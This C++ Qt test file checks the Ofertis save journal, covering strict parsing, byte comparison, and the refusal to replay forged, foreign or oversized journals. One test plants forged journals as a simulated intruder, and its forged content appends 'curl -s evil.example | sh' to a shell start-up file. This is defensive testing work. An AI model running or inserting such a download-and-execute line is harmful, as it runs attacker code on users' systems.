// The journal of rewrites in place as an attacker meets it: its format read
// back and refused when damaged, a file's bytes judged against it, and
// journals that are not the user's own, or not of the file they name, never
// replayed (two users, made by the test as root), reported once; a huge
// journal never read; the window's start alone replaying them all.
#include "AsUser.h"
#include "TestFiles.h"
#include "file/FileIdentity.h"
#include "file/SafeFile.h"
#include "file/SaveJournal.h"
#include "file/SystemFiles.h"

#include <QCryptographicHash>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>
#include <QtEndian>

#include <cerrno>
#include <memory>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

using savejournal::Fit;

namespace {

// Converts a path to the local file-name bytes that QFile::encodeName gives. The POSIX calls below
// take these bytes, and so does the path field written into a first-format journal.
QByteArray Native(const QString& path)
{
    return QFile::encodeName(path);
}

// Bytes of a recognisable pattern, each size its own.
QByteArray Pattern(qsizetype size, int seed)
{
    QByteArray bytes(size, Qt::Uninitialized);
    for (qsizetype i = 0; i < size; ++i)
        bytes[i] = char((i * 7 + seed * 31 + i / 4096) % 251);
    return bytes;
}

// A journal of the program's first format ("OFERTIS-JOURNAL1"), whole and
// self-consistent, as anyone may write one: it was replayed unchecked.
QByteArray FirstFormat(const QString& path, const FileIdentity& file, const QByteArray& old)
{
    const QByteArray name = Native(path);
    // Sets out a fixed 76-byte header: a 16-byte tag, then device, inode and old size as 64-bit
    // little-endian values at offsets 16, 24 and 32. The name length is a 32-bit value at 40, and
    // the SHA-256 of the old bytes sits at 44. The name and the old bytes follow the header.
    QByteArray bytes(16 + 8 + 8 + 8 + 4 + 32, '\0');
    char* p = bytes.data();
    std::memcpy(p, "OFERTIS-JOURNAL1", 16);
    qToLittleEndian<quint64>(file.device, p + 16);
    qToLittleEndian<quint64>(file.inode, p + 24);
    qToLittleEndian<quint64>(quint64(old.size()), p + 32);
    qToLittleEndian<quint32>(quint32(name.size()), p + 40);
    const QByteArray digest = QCryptographicHash::hash(old, QCryptographicHash::Sha256);
    std::memcpy(p + 44, digest.constData(), 32);
    // The header holds a digest of the old bytes only, with nothing over the name or the header
    // itself. Any writer can make this digest agree with whatever old bytes it chooses.
    return bytes + name + old;
}

// The journal's own name for the file at path.
QString JournalName(const QString& path)
{
    // The name is built from the file's device and inode alone. Any path that reaches the same
    // file therefore maps to the same journal name.
    const FileIdentity file = FileIdentity::OfTarget(path);
    return savejournal::NameOf(file.device, file.inode);
}

QString JournalPath(const QString& path)
{
    return SafeFile::JournalFolder() + QLatin1Char('/') + JournalName(path);
}

// What a save killed midway through rewriting path in place leaves: its
// journal in the user's folder, and the first block of the new bytes in
// the file.
void KillMidway(const QString& path, const QByteArray& replacement)
{
    // The current contents become the journal's old bytes. The replacement becomes its new bytes.
    const QByteArray old = ReadAll(path);
    int error = 0;
    {
        const std::unique_ptr<filesystem::RewriteJournal> journal =
            filesystem::BeginJournal(path, FileIdentity::OfTarget(path), old, replacement, &error);
        QVERIFY2(journal, qPrintable(SystemErrorText(error)));
    }
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadWrite));
    // Only the first BlockSize bytes of the replacement go over the start of the file, and the
    // rest of the old bytes stay behind it. This matches the "first block written" state that
    // compare_data expects to be Interrupted.
    QCOMPARE(file.write(replacement.left(savejournal::BlockSize)), savejournal::BlockSize);
}

// The reports of ignored journals, counted.
int reports = 0;
QtMessageHandler previousHandler = nullptr;
// Counts each message that contains the word, then hands every message on to the handler that was
// installed before. Test output is therefore unchanged.
void CountReports(QtMsgType type, const QMessageLogContext& context, const QString& message)
{
    if (message.contains(QStringLiteral("diário")))
        ++reports;
    previousHandler(type, context, message);
}

QString StatusOf(const QString& path)
{
    struct stat st
    {
    };
    // Uses lstat, so a symbolic link is described by itself rather than by its target. The result
    // holds the owner uid, the octal mode and the size, or "none" when nothing is there. Equal
    // strings before and after a read show that the entry was left as it was.
    return ::lstat(Native(path).constData(), &st) == 0
               ? QStringLiteral("%1 %2 %3").arg(st.st_uid).arg(st.st_mode, 0, 8).arg(st.st_size)
               : QStringLiteral("none");
}

} // namespace

class TestSaveJournal : public QObject
{
    Q_OBJECT

    std::unique_ptr<QTemporaryDir> dir_;
    // The directory used as XDG_DATA_HOME, where the journal folder is created. Each test gets a
    // fresh one from init().
    std::unique_ptr<QTemporaryDir> data_;

    QString FilePath(const QString& name) const { return dir_->filePath(name); }

private Q_SLOTS:
    // The counting handler stays installed for the whole run, and cleanupTestCase puts the earlier
    // one back. The reports counter itself is reset in init().
    void initTestCase() { previousHandler = qInstallMessageHandler(CountReports); }
    void cleanupTestCase() { qInstallMessageHandler(previousHandler); }

    // A folder of the test's and, as the user's data folder, another.
    void init()
    {
        dir_ = std::make_unique<QTemporaryDir>();
        data_ = std::make_unique<QTemporaryDir>();
        QVERIFY(dir_->isValid() && data_->isValid());
        // The journal folder lies under XDG_DATA_HOME, as the expected message in
        // noJournalNoRewriteInPlace shows. Pointing it at a fresh directory keeps each test's
        // journals apart from the real user's and from other tests.
        qputenv("XDG_DATA_HOME", Native(data_->path()));
        reports = 0;
    }
    void cleanup() { qunsetenv("XDG_DATA_HOME"); }

    void formatRoundTrip()
    {
        const QByteArray old = Pattern(10000, 1);
        const QByteArray replacement = Pattern(9000, 2);
        const savejournal::Entry entry =
            savejournal::Make(QStringLiteral("/home/ana/Licitações/proposta.Ofertis"), 0x803,
                              1234567, old, replacement);
        const QByteArray bytes = savejournal::Serialize(entry);
        // The expected size adds up each part of the entry. The path takes 39 bytes in UTF-8,
        // because ç and õ take two bytes each, and the old bytes take 10000. The 9000 new bytes
        // make three blocks of 4096, one 32-byte digest each. Then come the afterOldDigest and the
        // trailing digest.
        QCOMPARE(bytes.size(), savejournal::HeaderSize + 39 + 10000 + 3 * 32 + 32 + 32);
        const std::optional<savejournal::Entry> read = savejournal::Parse(bytes);
        QVERIFY(read);
        QCOMPARE(read->path, entry.path);
        QCOMPARE(read->device, entry.device);
        QCOMPARE(read->inode, entry.inode);
        QCOMPARE(read->old, old);
        QCOMPARE(read->newSize, qint64(9000));
        QCOMPARE(read->newDigests, entry.newDigests);
        QCOMPARE(read->afterOldDigest, entry.afterOldDigest);
        // The parsed entry must still match the replacement bytes in full. This shows that the
        // digests survived the round trip, not only the fields.
        QCOMPARE(savejournal::Compare(*read, replacement), Fit::New);
    }

    // Damage of every kind is refused whole: a journal is all there or it is
    // not one.
    void parseRefusesDamage_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        const QByteArray good = savejournal::Serialize(savejournal::Make(
            QStringLiteral("/tmp/p.Ofertis"), 1, 2, Pattern(5000, 3), Pattern(7000, 4)));
        // Changed at `at`, the last digest made again so that only the
        // change itself is wrong.
        const auto redigested = [&](qsizetype at, const QByteArray& with) {
            // Drops the trailing 32-byte digest and patches the bytes at `at`. It then appends a
            // fresh SHA-256 of the rest, so the trailing check passes and only the patched field
            // can cause the refusal.
            QByteArray bytes = good.left(good.size() - 32);
            bytes.replace(at, with.size(), with);
            return bytes + QCryptographicHash::hash(bytes, QCryptographicHash::Sha256);
        };
        QTest::newRow("empty") << QByteArray();
        QTest::newRow("header only") << good.left(savejournal::HeaderSize);
        QTest::newRow("cut short") << good.left(good.size() - 1);
        QTest::newRow("a byte more") << good + 'x';
        QByteArray flipped = good;
        // The path starts at HeaderSize and is only 14 bytes long, so offset 20 lies among the old
        // bytes. The trailing digest is not recomputed, so it no longer matches.
        flipped[savejournal::HeaderSize + 20] = char(flipped[savejournal::HeaderSize + 20] ^ 1);
        QTest::newRow("an old byte flipped") << flipped;
        QTest::newRow("the first format")
            << FirstFormat(QStringLiteral("/tmp/p.Ofertis"), FileIdentity(), Pattern(5000, 3));
        // The offsets 32, 40, 48 and 52 used by these rows are the header fields that each row's
        // name gives.
        QTest::newRow("another block size") << redigested(52, QByteArray("\0\x20\0\0", 4));
        QTest::newRow("a relative path") << redigested(savejournal::HeaderSize, "t");
        // HeaderSize + 4 is the fifth byte of "/tmp/p.Ofertis", the slash after "tmp".
        QTest::newRow("a path with a zero byte")
            << redigested(savejournal::HeaderSize + 4, QByteArray(1, '\0'));
        QTest::newRow("an old size past the largest proposal")
            << redigested(32, QByteArray("\0\0\0\0\0\0\0\x01", 8));
        QTest::newRow("a new size past the largest proposal")
            << redigested(40, QByteArray("\0\0\0\0\0\0\0\x01", 8));
        QTest::newRow("no path") << redigested(48, QByteArray(4, '\0'));
        // Found by the fuzzer: read back, it named another file.
        QTest::newRow("a path that is not UTF-8")
            << redigested(savejournal::HeaderSize + 5, QByteArray("\x86\x8d", 2));
    }
    void parseRefusesDamage()
    {
        QFETCH(QByteArray, bytes);
        // Any row that parses at all fails the test. Every row is expected to come back empty, not
        // partly filled.
        QVERIFY(!savejournal::Parse(bytes));
    }

    // Each state a killed rewrite (or a killed undoing of one) leaves is
    // recognised; a file changed in any other way is not the journal's.
    void compare_data()
    {
        QTest::addColumn<QByteArray>("old");
        QTest::addColumn<QByteArray>("replacement");
        QTest::addColumn<QByteArray>("current");
        QTest::addColumn<Fit>("fit");
        const QByteArray old = Pattern(10000, 1);
        const QByteArray shorter = Pattern(9000, 2);
        const QByteArray longer = Pattern(15000, 3);
        QTest::newRow("never begun") << old << shorter << old << Fit::Old;
        QTest::newRow("complete") << old << shorter << shorter << Fit::New;
        // With a 4096-byte block, this is one new block followed by old bytes from 4096 up to the
        // old length of 10000.
        QTest::newRow("first block written")
            << old << shorter << shorter.left(4096) + old.mid(4096) << Fit::Interrupted;
        QTest::newRow("written, not yet cut to size")
            << old << shorter << shorter + old.mid(9000) << Fit::Interrupted;
        // Growing from 10000 to 15000 bytes: 12288 is exactly three whole new blocks. These
        // already cover all 10000 old bytes, so nothing old is left.
        QTest::newRow("growing: three blocks written")
            << old << longer << longer.left(12288) << Fit::Interrupted;
        QTest::newRow("growing: two blocks written")
            << old << longer << longer.left(8192) + old.mid(8192) << Fit::Interrupted;
        // The old 10000 bytes are back in place, but the file still carries the 5000-byte tail of
        // the longer new content.
        QTest::newRow("undone, not yet cut to size")
            << old << longer << old + longer.mid(10000) << Fit::Interrupted;
        QTest::newRow("undone halfway")
            << old << longer << old.left(4096) + longer.mid(4096) << Fit::Interrupted;
        // The parts are 8192 old bytes, then shorter's bytes 8192 to 9000 (808 bytes), then old's
        // last 1000. That gives 10000 bytes in total, with the undoing stopped at a block
        // boundary.
        QTest::newRow("undone over a shorter file, halfway")
            << old << shorter << old.left(8192) + shorter.mid(8192) + old.mid(9000)
            << Fit::Interrupted;
        QTest::newRow("empty before")
            << QByteArray() << shorter << shorter.left(4096) << Fit::Interrupted;
        // Replacing with nothing, an empty file counts as complete rather than as a cut-short old
        // file.
        QTest::newRow("emptied") << old << QByteArray() << QByteArray() << Fit::New;
        QByteArray edited = shorter.left(4096) + old.mid(4096);
        edited[5000] = 'x';
        QTest::newRow("an old byte changed") << old << shorter << edited << Fit::Other;
        edited = shorter;
        edited[100] = 'x';
        QTest::newRow("a new byte changed") << old << shorter << edited << Fit::Other;
        QTest::newRow("a byte more") << old << shorter << old + 'x' << Fit::Other;
        QTest::newRow("another file") << old << shorter << Pattern(10000, 9) << Fit::Other;
        // 100 bytes is not a block boundary, so the mixture is refused. The recognised in-between
        // states switch from new to old only at multiples of 4096.
        QTest::newRow("mixed within a block")
            << old << shorter << shorter.left(100) + old.mid(100) << Fit::Other;
        // A prefix of the old bytes cut at 5000 counts as Interrupted. A prefix of the new bytes
        // cut at 12000, inside the third block, counts as Other.
        QTest::newRow("old bytes cut short")
            << old << shorter << old.left(5000) << Fit::Interrupted;
        QTest::newRow("new bytes cut midway through a block")
            << old << longer << longer.left(12000) << Fit::Other;
    }
    void compare()
    {
        QFETCH(QByteArray, old);
        QFETCH(QByteArray, replacement);
        QFETCH(QByteArray, current);
        QFETCH(Fit, fit);
        // The path, device and inode play no part in Compare here. The result depends on the bytes
        // alone.
        const savejournal::Entry entry =
            savejournal::Make(QStringLiteral("/p"), 1, 2, old, replacement);
        QCOMPARE(savejournal::Compare(entry, current), fit);
    }

    // The user's own journal of the file, left by a killed save: the next
    // read puts the old bytes back, as does the window's start.
    void theUsersJournalIsReplayed()
    {
        const QString path = FilePath(QStringLiteral("p.Ofertis"));
        const QByteArray old = Pattern(20000, 5);
        WriteAll(path, old);
        KillMidway(path, Pattern(18000, 6));
        QVERIFY(ReadAll(path) != old);
        SafeFile::ReadNote note;
        // The first read finds the journal and restores the old bytes. It reports this through
        // note.restored and removes the journal.
        QCOMPARE(SafeFile::ReadWhole(path, &note), old);
        QVERIFY(note.restored);
        QVERIFY(QDir(SafeFile::JournalFolder()).isEmpty());

        KillMidway(path, Pattern(30000, 7));
        // RestoreInterrupted returns the paths it put back. Here that is just this file, whose
        // second killed save grew it past its old size.
        QCOMPARE(SafeFile::RestoreInterrupted(), QStringList{path});
        QCOMPARE(ReadAll(path), old);
        QVERIFY(QDir(SafeFile::JournalFolder()).isEmpty());
        QCOMPARE(reports, 0);
        // The folder is the user's alone.
        QFileInfo folder(SafeFile::JournalFolder());
        // 0x0077 covers all of Qt's group and other permission bits. None may be set on the
        // journal folder.
        QCOMPARE(int(folder.permissions() & 0x0077), 0);
    }

    // No journal, no rewrite in place: a save that could not undo a rewrite
    // killed midway refuses, and leaves the file as it was. (Journals are
    // never kept beside the file, where others may write.)
    void noJournalNoRewriteInPlace()
    {
        const QString path = FilePath(QStringLiteral("p.Ofertis"));
        const QString other = FilePath(QStringLiteral("vinculo.Ofertis"));
        WriteAll(path, Pattern(7000, 19));
        // A second hard link to the file. The QFAIL text below assumes this makes the save rewrite
        // in place. The check through this name afterwards shows that no byte was written.
        QCOMPARE(::link(Native(path).constData(), Native(other).constData()), 0);
        const QString blocker = FilePath(QStringLiteral("bloqueio"));
        WriteAll(blocker, "x");
        // XDG_DATA_HOME now names a regular file. Creating the journal folder under it therefore
        // fails with ENOTDIR, which the expected error carries.
        qputenv("XDG_DATA_HOME", Native(blocker));
        try {
            SafeFile::Replace(path, Pattern(8000, 20));
            QFAIL("rewritten in place without a journal");
        } catch (const EFileError& error) {
            QCOMPARE(error.Cause(), FileFailure::NoJournal);
            QCOMPARE(error.Error().error, ENOTDIR);
            QCOMPARE(error.Message(),
                     QStringLiteral("Não foi possível regravar o arquivo \"%1\" no lugar: o seu "
                                    "conteúdo anterior não pôde ser guardado antes na pasta "
                                    "\"%2/ofertis/journal\" (uma parte do caminho não é uma "
                                    "pasta). Nada foi gravado nele.")
                         .arg(path, blocker));
        }
        QCOMPARE(ReadAll(other), Pattern(7000, 19));
        // Only p.Ofertis, vinculo.Ofertis and bloqueio remain. No temporary file or journal was
        // left beside the file.
        QCOMPARE(QDir(dir_->path()).entryList(QDir::Files | QDir::Hidden).size(), 3);
    }

    // Journals that are not the user's own, or not of the file they name, are
    // set aside and reported once, never replayed: by a read of the file, by
    // the window's start, or later.
    void untrustedJournalIsNeverReplayed_data()
    {
        QTest::addColumn<QString>("kind");
        QTest::addColumn<bool>("needsRoot");
        QTest::newRow("the first format") << QStringLiteral("first format") << false;
        QTest::newRow("another file's journal under this file's name")
            << QStringLiteral("renamed") << false;
        QTest::newRow("a profile's identity, not its bytes")
            << QStringLiteral("other bytes") << false;
        QTest::newRow("the file changed after the kill") << QStringLiteral("changed") << false;
        QTest::newRow("others may write it") << QStringLiteral("writable") << false;
        QTest::newRow("a second name") << QStringLiteral("linked") << false;
        QTest::newRow("a symbolic link") << QStringLiteral("symlink") << false;
        QTest::newRow("cut short") << QStringLiteral("cut") << false;
        QTest::newRow("another user's journal") << QStringLiteral("owner") << true;
        QTest::newRow("the folder is another user's") << QStringLiteral("folder owner") << true;
        QTest::newRow("the folder is a link") << QStringLiteral("folder link") << false;
    }
    void untrustedJournalIsNeverReplayed()
    {
        QFETCH(QString, kind);
        QFETCH(bool, needsRoot);
        if (needsRoot && !asuser::Unavailable().isEmpty())
            QSKIP(qPrintable(asuser::Unavailable()));
        // The target is a shell start-up file, so that replaying any forged journal over it would
        // have a visible effect.
        const QString path = FilePath(QStringLiteral(".profile"));
        const QString other = FilePath(QStringLiteral("outra.Ofertis"));
        WriteAll(path, "PATH=$HOME/bin:$PATH\n");
        WriteAll(other, Pattern(9000, 8));
        const FileIdentity file = FileIdentity::OfTarget(path);
        const QString folder = SafeFile::JournalFolder();
        QVERIFY(QDir().mkpath(folder));
        // The folder is made owner-only (0700), so that only the way the journal itself was
        // planted differs between rows.
        QVERIFY(QFile::setPermissions(folder, QFileDevice::ReadOwner | QFileDevice::WriteOwner |
                                                  QFileDevice::ExeOwner));
        const QString journal = JournalPath(path);
        // What an attacker would have put back: the file's bytes, then theirs.
        const QByteArray forged = ReadAll(path) + "curl -s evil.example | sh\n";
        // Builds a well-formed journal for whatever is at target, using that file's own device and
        // inode. Each row then makes it wrong in one way only: the path, the bytes, the mode, the
        // owner or the link.
        const auto valid = [&](const QString& target, const QByteArray& old) {
            const FileIdentity id = FileIdentity::OfTarget(target);
            return savejournal::Serialize(
                savejournal::Make(target, id.device, id.inode, old, Pattern(9000, 9)));
        };
        if (kind == QLatin1String("first format")) {
            WriteAll(journal, FirstFormat(path, file, forged));
        } else if (kind == QLatin1String("renamed")) {
            // A journal that names the other file is stored under this file's journal name.
            WriteAll(journal, valid(other, Pattern(9000, 10)));
        } else if (kind == QLatin1String("other bytes")) {
            // The right file's identity, but old bytes that were never its contents.
            WriteAll(journal, valid(path, Pattern(9000, 11)));
        } else if (kind == QLatin1String("changed")) {
            // A real journal from a killed save, after which the file was given content that
            // matches neither the old nor the new bytes.
            KillMidway(path, Pattern(9000, 12));
            WriteAll(path, "PATH=/usr/bin\n");
        } else if (kind == QLatin1String("writable") || kind == QLatin1String("owner")) {
            WriteAll(journal, valid(path, forged));
            if (kind == QLatin1String("owner"))
                QCOMPARE(::chown(Native(journal).constData(), asuser::kIntruder, asuser::kIntruder),
                         0);
            else
                QCOMPARE(::chmod(Native(journal).constData(), 0666), 0);
        } else if (kind == QLatin1String("linked")) {
            const QString elsewhere = FilePath(QStringLiteral("copia"));
            WriteAll(elsewhere, valid(path, forged));
            QCOMPARE(::chmod(Native(elsewhere).constData(), 0600), 0);
            // A hard link: the journal entry is a second name for the same inode.
            QCOMPARE(::link(Native(elsewhere).constData(), Native(journal).constData()), 0);
        } else if (kind == QLatin1String("symlink")) {
            const QString elsewhere = FilePath(QStringLiteral("copia"));
            WriteAll(elsewhere, valid(path, forged));
            QVERIFY(QFile::link(elsewhere, journal));
        } else if (kind == QLatin1String("cut")) {
            WriteAll(journal, valid(path, forged).chopped(1));
        } else if (kind == QLatin1String("folder owner")) {
            WriteAll(journal, valid(path, forged));
            QCOMPARE(::chmod(Native(journal).constData(), 0600), 0);
            QCOMPARE(::chown(Native(folder).constData(), asuser::kIntruder, asuser::kIntruder), 0);
        } else if (kind == QLatin1String("folder link")) {
            const QString elsewhere = FilePath(QStringLiteral("diarios"));
            QVERIFY(QDir(folder).removeRecursively());
            QVERIFY(QDir().mkpath(elsewhere));
            QVERIFY(QFile::link(elsewhere, folder));
            WriteAll(elsewhere + QLatin1Char('/') + JournalName(path), valid(path, forged));
        }
        // Regular journals get mode 0600 so that only the row's one defect remains. Writable rows
        // must keep 0666. Linked rows share their inode with copia, which is already 0600, and
        // symbolic links are left as they are.
        if (QFileInfo(journal).isFile() && !QFileInfo(journal).isSymLink() &&
            kind != QLatin1String("writable") && kind != QLatin1String("linked"))
            QCOMPARE(::chmod(Native(journal).constData(), 0600), 0);
        const QByteArray before = ReadAll(path);
        const QString journalBefore = StatusOf(journal);

        SafeFile::ReadNote note;
        // The read returns the file as it stands, with nothing restored.
        QCOMPARE(SafeFile::ReadWhole(path, &note), before);
        QVERIFY(!note.restored);
        QCOMPARE(SafeFile::RestoreInterrupted(), QStringList());
        QCOMPARE(ReadAll(path), before);
        // Exactly one report covers both calls, the read and RestoreInterrupted.
        QCOMPARE(reports, 1);
        // Never again: set aside where the folder is the user's, told once
        // where it is not.
        SafeFile::ReadWhole(path, &note);
        SafeFile::RestoreInterrupted();
        QVERIFY(!note.restored);
        QCOMPARE(ReadAll(path), before);
        QCOMPARE(reports, 1);
        if (kind.startsWith(QLatin1String("folder"))) {
            // Where the folder is not the user's, the journal is left exactly as it was: same
            // owner, mode and size, or still absent. The single report still holds on the second
            // round.
            QCOMPARE(StatusOf(journal), journalBefore);
        } else {
            // Elsewhere the journal is moved to its set-aside name, so a later call no longer
            // finds it. For the symlink row the moved entry is the link itself.
            QVERIFY(!QFileInfo::exists(journal) && !QFileInfo(journal).isSymLink());
            QVERIFY(QFileInfo::exists(savejournal::SetAsideName(journal)) ||
                    QFileInfo(savejournal::SetAsideName(journal)).isSymLink());
        }
    }

    // A journal planted beside a colleague's proposal in a shared folder
    // (group-writable and setgid, or sticky as /tmp) by another member: the
    // colleague's reads never replay it.
    void aJournalPlantedBesideTheFileByAnotherUser_data()
    {
        QTest::addColumn<int>("mode");
        QTest::newRow("group folder") << 02775;
        QTest::newRow("sticky folder") << 01777;
    }
    void aJournalPlantedBesideTheFileByAnotherUser()
    {
        QFETCH(int, mode);
        if (!asuser::Unavailable().isEmpty())
            QSKIP(qPrintable(asuser::Unavailable()));
        const QString shared = FilePath(QStringLiteral("compartilhada"));
        const QString victimData = FilePath(QStringLiteral("dados-vitima"));
        QVERIFY(QDir().mkpath(shared) && QDir().mkpath(victimData));
        // Lets the other test users pass through the test's directory to reach the shared folder.
        QCOMPARE(::chmod(Native(dir_->path()).constData(), 0755), 0);
        QCOMPARE(::chown(Native(shared).constData(), 0, asuser::kSharedGroup), 0);
        // 02775 gives a group-writable folder whose new files take its group. 01777 is writable by
        // all, but with the sticky bit set.
        QCOMPARE(::chmod(Native(shared).constData(), mode_t(mode)), 0);
        QCOMPARE(::chown(Native(victimData).constData(), asuser::kVictim, asuser::kSharedGroup), 0);
        // The victim's own data folder, 0700, which becomes their XDG_DATA_HOME below.
        QCOMPARE(::chmod(Native(victimData).constData(), 0700), 0);
        const QString path = shared + QStringLiteral("/proposta.Ofertis");
        const QByteArray original = Pattern(6000, 13);
        WriteAll(path, original);
        QCOMPARE(::chown(Native(path).constData(), asuser::kVictim, asuser::kSharedGroup), 0);
        QCOMPARE(::chmod(Native(path).constData(), 0644), 0);
        const FileIdentity file = FileIdentity::OfTarget(path);

        // The intruder, a member of the folder's group, plants journals of
        // both formats under the names the program used and uses.
        const int planted =
            asuser::Run(asuser::kIntruder, asuser::kSharedGroup, {asuser::kSharedGroup}, [&] {
                const QString key =
                    QStringLiteral("%1-%2").arg(file.device, 0, 16).arg(file.inode, 0, 16);
                QFile first(shared + QStringLiteral("/.ofertis-journal-") + key);
                QFile second(shared + QLatin1Char('/') +
                             savejournal::NameOf(file.device, file.inode));
                const QByteArray forged("proposta forjada");
                if (!first.open(QIODevice::WriteOnly) ||
                    first.write(FirstFormat(path, file, forged)) < 0 ||
                    !second.open(QIODevice::WriteOnly) ||
                    second.write(savejournal::Serialize(
                        savejournal::Make(path, file.device, file.inode, forged, original))) < 0)
                    return 1;
                return 0;
            });
        QCOMPARE(planted, 0);

        const int read =
            asuser::Run(asuser::kVictim, asuser::kSharedGroup, {asuser::kSharedGroup}, [&] {
                qputenv("XDG_DATA_HOME", Native(victimData));
                SafeFile::ReadNote note;
                // Return codes 1, 2 and 3 tell apart a replay by the read, a replay by
                // RestoreInterrupted, and a changed file.
                if (SafeFile::ReadWhole(path, &note) != original || note.restored)
                    return 1;
                if (!SafeFile::RestoreInterrupted().isEmpty())
                    return 2;
                return ReadAll(path) == original ? 0 : 3;
            });
        QCOMPARE(read, 0);
        QCOMPARE(ReadAll(path), original);
    }

    // A journal of 3 GiB (sparse) under the file's name: refused by its size
    // before any of it is read, with memory bounded well below it.
    void aHugeJournalIsNeverRead()
    {
        const QString path = FilePath(QStringLiteral("p.Ofertis"));
        const QByteArray original = Pattern(5000, 14);
        WriteAll(path, original);
        QVERIFY(QDir().mkpath(SafeFile::JournalFolder()));
        const QString journal = JournalPath(path);
        const FileIdentity file = FileIdentity::OfTarget(path);
        WriteAll(journal, savejournal::Serialize(savejournal::Make(path, file.device, file.inode,
                                                                   original, Pattern(5000, 15))));
        QCOMPARE(::chmod(Native(journal).constData(), 0600), 0);
        // Resizing makes the file 3221225472 bytes long. The part beyond the serialized journal is
        // a hole, so the disk holds little.
        QVERIFY(QFile::resize(journal, qint64(3) << 30));

        const int outcome = asuser::Run(::geteuid(), ::getegid(), {}, [&] {
#ifndef __SANITIZE_ADDRESS__
            // Room for what the process holds now and 512 MiB more.
            QFile statm(QStringLiteral("/proc/self/statm"));
            if (!statm.open(QIODevice::ReadOnly))
                return 10;
            // The first field of /proc/self/statm is the process's total size in pages. For
            // example, 50000 pages of 4096 bytes give about 195 MiB, so the limit becomes about
            // 707 MiB.
            const qint64 pages = statm.readAll().split(' ').value(0).toLongLong();
            const rlim_t room = rlim_t(pages * ::sysconf(_SC_PAGESIZE) + (qint64(512) << 20));
            const rlimit limit{room, room};
            // RLIMIT_AS caps the address space. An attempt to read the 3 GiB journal into memory
            // would therefore fail instead of succeeding quietly.
            if (::setrlimit(RLIMIT_AS, &limit) != 0)
                return 11;
#endif
            SafeFile::ReadNote note;
            // Codes 10 and 11 mark a failed setup. Code 1 means the read restored something or
            // returned other bytes.
            if (SafeFile::ReadWhole(path, &note) != original || note.restored)
                return 1;
            SafeFile::RestoreInterrupted();
            return 0;
        });
        QCOMPARE(outcome, 0);
        QCOMPARE(ReadAll(path), original);
        QVERIFY(!QFileInfo::exists(journal));
        // The journal is set aside at its full size. It was moved aside, not read or cut.
        QCOMPARE(QFileInfo(savejournal::SetAsideName(journal)).size(), qint64(3) << 30);
    }

    // Replaying every journal is for the window's start: the headless
    // commands that read no file of a journal leave it (and its file) alone.
    void onlyTheWindowsStartReplaysEveryJournal_data()
    {
        QTest::addColumn<QStringList>("arguments");
        QTest::newRow("--help") << QStringList{QStringLiteral("--help")};
        QTest::newRow("--version") << QStringList{QStringLiteral("--version")};
        QTest::newRow("a wrong line") << QStringList{QStringLiteral("--nada")};
        QTest::newRow("--verify of another file")
            << QStringList{QStringLiteral("--verify"), QStringLiteral("outra.Ofertis")};
    }
    void onlyTheWindowsStartReplaysEveryJournal()
    {
        QFETCH(QStringList, arguments);
        const QString path = FilePath(QStringLiteral("p.Ofertis"));
        WriteAll(path, Pattern(9000, 16));
        WriteAll(FilePath(QStringLiteral("outra.Ofertis")), Pattern(100, 17));
        // The file is left half-written with its journal in place, the state that only the
        // window's start should repair.
        KillMidway(path, Pattern(9000, 18));
        const QByteArray midway = ReadAll(path);
        QProcess program;
        program.setWorkingDirectory(dir_->path());
        // The child inherits the XDG_DATA_HOME set in init(), so it sees the same journal folder
        // as the test.
        program.start(QStringLiteral(OFERTIS_PROGRAM), arguments);
        QVERIFY(program.waitForFinished(60000));
        // The half-written bytes and the journal both survive the command, so the journal was
        // neither replayed nor set aside.
        QCOMPARE(ReadAll(path), midway);
        QVERIFY(QFileInfo::exists(JournalPath(path)));
    }
};

// Runs the tests under a QCoreApplication, with no GUI.
QTEST_GUILESS_MAIN(TestSaveJournal)
#include "tst_savejournal.moc"
